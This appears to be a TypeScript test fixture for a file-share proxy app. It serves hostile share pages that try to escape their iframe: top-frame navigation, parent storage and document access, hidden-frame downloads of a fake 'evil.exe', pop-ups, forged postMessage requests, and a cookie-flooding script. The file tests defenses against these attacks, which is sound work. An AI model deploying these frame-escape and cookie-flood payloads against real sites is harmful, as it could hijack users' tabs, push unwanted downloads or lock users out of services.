/**
 * Hostile share pages, served through the demo share proxy like any other: each tries to get out of
 * its frame (move the app's tab, reach the app's storage or document, start a download the app did
 * not check, open a pop-up, post a forged message). The journeys of every engine set them off.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { DemoRoutes } from '../server/app';
import { CATALOGUE } from '../server/catalogue';
import { sealedPage } from './fault_kit';

/** The share whose file the hostile pages offer, as the real download control. */
export const share = CATALOGUE.find((s) => s.allName === '青禾 - Open Windows.flac.mp3')!;
export const savedName = '青禾 - Open Windows.mp3';

/** Another origin, neither the app's nor the share proxy's: where the attacks want to go, and what it was asked. */
export const elsewhere = { origin: '', requests: [] as string[] };
let elsewhereServer: Server | undefined;

/** What an attack page of another origin sends: a landing page, a file, a page that posts. */
export function startElsewhere(): Promise<void> {
  elsewhereServer = createServer((request, response) => {
    const path = new URL(request.url ?? '/', 'http://x').pathname;
    elsewhere.requests.push(path);
    if (path === '/evil.exe') {
      response.writeHead(200, {
        'content-type': 'application/octet-stream',
        'content-disposition': 'attachment; filename="evil.exe"',
      });
      response.end('MZ not a program');
      return;
    }
    const body =
      path === '/poster'
        ? `<p>posting</p><script>parent.postMessage({ type: 'navigate', url: ${JSON.stringify(
            new URL(request.url ?? '', 'http://x').searchParams.get('to'),
          )} }, '*');</script>`
        : '<p>landed</p>';
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    response.end(`<!doctype html><title>elsewhere</title>${body}`);
  });
  return new Promise((resolve) =>
    elsewhereServer!.listen(0, '127.0.0.1', () => {
      elsewhere.origin = `http://127.0.0.1:${(elsewhereServer!.address() as AddressInfo).port}`;
      resolve();
    }),
  );
}

export function stopElsewhere(): Promise<void> {
  return new Promise((done) => (elsewhereServer ? elsewhereServer.close(() => done()) : done()));
}

export interface Attack {
  /** The search keyword that finds this page, and its id. */
  id: string;
  label: string;
  /** The page's attack, given the download address of the real control. */
  markup: (download: string) => string;
  /** Tapped in the page to set the attack off, where it needs a user's tap. */
  tap?: string;
  /** What the page writes into #outcome once it has tried; else the request that shows it tried. */
  outcome?: RegExp;
  reaches?: string;
  /** A request of the attack that must never be made. */
  never?: string;
  /** The address the page follows in its own place instead, inside its frame, as the app answered. */
  inFrame?: string;
  /** How the page is left: with its download control, or by the back control. */
  then: 'download' | 'back';
}

const note = (text: string) => `document.getElementById('outcome').textContent = ${text}`;
const tryTo = (code: string) =>
  `<script>addEventListener('load', function () { try { ${code}; ${note("'done'")}; } catch (e) { ${note('e.name')}; } });</script>`;

export const ATTACKS: Attack[] = [
  {
    id: 'top-by-script',
    label: 'moves the app tab by top.location',
    markup: () => tryTo(`top.location = '${elsewhere.origin}/landing'`),
    outcome: /SecurityError|done/,
    then: 'download',
  },
  {
    id: 'top-by-link',
    label: 'moves the app tab by a link with target="_top"',
    markup: () => `<a id="attack" target="_top" href="${elsewhere.origin}/landing">看看这个</a>`,
    tap: '#attack',
    inFrame: '/landing',
    then: 'back',
  },
  {
    id: 'top-by-form',
    label: 'moves the app tab by a form with target="_top"',
    markup: () =>
      `<form target="_top" method="post" action="${elsewhere.origin}/landing"><input name="q" value="x"><button id="attack">提交</button></form>`,
    tap: '#attack',
    then: 'download',
  },
  {
    id: 'parent-storage',
    label: "writes the app's storage through parent.localStorage",
    markup: () => tryTo("parent.localStorage.setItem('wall', 'broken')"),
    outcome: /SecurityError/,
    then: 'back',
  },
  {
    id: 'parent-title',
    label: "rewrites the app's document through parent.document.title",
    markup: () => tryTo("parent.document.title = 'broken'"),
    outcome: /SecurityError/,
    then: 'download',
  },
  {
    id: 'nested-frame-download',
    label: 'downloads by a script navigation inside a nested frame',
    markup: () =>
      `<iframe srcdoc="<script>location.href = '${elsewhere.origin}/evil.exe';</script>" style="width:10px;height:10px"></iframe>`,
    reaches: '/evil.exe',
    then: 'download',
  },
  {
    id: 'link-download',
    label: 'downloads by <a download>',
    markup: () => `<a id="attack" download="evil.exe" href="${elsewhere.origin}/evil.exe">免费资源</a>`,
    tap: '#attack',
    never: '/evil.exe',
    then: 'back',
  },
  {
    id: 'link-download-page',
    label: 'loads a page by <a download>, which is a download request, not a page to follow',
    markup: () => `<a id="attack" download href="${elsewhere.origin}/page">资源页</a>`,
    tap: '#attack',
    never: '/page',
    then: 'download',
  },
  {
    id: 'huge-message',
    label: 'asks for a download with a message of a megabyte',
    markup: (download) =>
      `<script>addEventListener('load', function () { parent.postMessage({ type: 'navigate', url: '${download}?' + 'x'.repeat(1 << 20) }, '*'); ${note("'posted'")}; });</script>`,
    outcome: /posted/,
    then: 'download',
  },
  {
    id: 'hidden-frame-download',
    label: 'downloads by a hidden frame of another origin',
    markup: () => `<iframe style="display:none" src="${elsewhere.origin}/evil.exe"></iframe>`,
    reaches: '/evil.exe',
    then: 'download',
  },
  {
    id: 'pop-up',
    label: 'opens a pop-up with window.open',
    markup: () =>
      `<button id="attack" onclick="${note(`window.open('${elsewhere.origin}/landing') === null ? 'null' : 'opened'`).replace(/"/g, '&quot;')}">领取</button>`,
    tap: '#attack',
    inFrame: '/landing',
    then: 'back',
  },
  {
    id: 'nested-frame-message',
    label: 'asks for a download from a nested frame, which is not the frame the app made',
    markup: (download) =>
      `<iframe srcdoc="<script>top.postMessage({ type: 'navigate', url: '${download}' }, '*'); parent.document.getElementById('outcome').textContent = 'posted';</script>"></iframe>`,
    outcome: /posted/,
    then: 'back',
  },
  {
    id: 'other-origin-message',
    label: 'asks for a download from a page of another origin loaded into the frame',
    markup: (download) =>
      `<a id="attack" href="${elsewhere.origin}/poster?to=${encodeURIComponent(download)}">下一页</a>`,
    tap: '#attack',
    reaches: '/poster',
    then: 'back',
  },
];

/** Size of each cookie the flooding page sets: what a browser keeps of one at most, about 4 KB. */
const COOKIE_BYTES = 4000;
const FLOOD = 60;

/**
 * Reads the cookies it can see, then fills its cookie jar for a day: with the app's jar, every
 * request to the app would carry them all and be refused as too large.
 */
export const cookieFlood: Attack = {
  id: 'cookie-flood',
  label: "reads the app's cookies and floods its own",
  // each cookie in every form: as a page of the app's site keeps it, and as a frame of another site may
  // #clean empties the jar again, for a browser whose later journeys share it
  markup: () =>
    `<script>var flood = function (value, age) { ` +
    `['', '; SameSite=None; Secure', '; SameSite=None; Secure; Partitioned'].forEach(function (attributes, form) { ` +
    `for (var i = 0; i < ${FLOOD}; i++) document.cookie = 'flood' + form + '-' + i + '=' + value + '; max-age=' + age + '; path=/' + attributes; }); }; ` +
    `addEventListener('load', function () { var seen = document.cookie; flood('x'.repeat(${COOKIE_BYTES}), 86400); ` +
    `${note("'read: ' + seen + ' set'")}; });</script>` +
    `<button id="clean" onclick="flood('', 0); ${note("'cleaned'")}">清除</button>`,
  then: 'back',
};

/** A share page as the share site might send it, with the real download control and one attack. */
function hostilePage(attack: Attack, download: string): string {
  return `<!doctype html>
<html lang="zh-CN"><head><meta charset="utf-8"><title>${share.allName}</title></head>
<body>
<div class="md">打开客户端，高速下载</div>
<p class="name">${share.allName}</p>
<output id="outcome"></output>
${attack.markup(download)}
<a id="submit" href="${download}">普通下载</a>
</body></html>`;
}

/** The hostile pages on the share site, and a search result for each, sealed like the service's. */
/** The cookies the share site got with each hostile page, through the proxy. */
export const shareSiteCookies: string[] = [];

export const hostileShares: DemoRoutes = (hono) => {
  hono.get('/api/disk', async (c, next) => {
    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.query('name'));
    if (!attack) return next();
    const host = c.req.header('host') ?? '';
    const content = [
      { allName: share.allName, fileSize: share.fileSize, url: `http://www.${host}/s/${attack.id}` },
    ];
    return c.body(sealedPage(content), 200, { 'content-type': 'application/json' });
  });
  hono.get('/tp/s/:id', async (c, next) => {
    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.param('id'));
    if (!attack) return next();
    shareSiteCookies.push(c.req.header('cookie') ?? '');
    return c.html(hostilePage(attack, `${new URL(c.req.url).origin}/files/a/${share.id}`));
  });
};
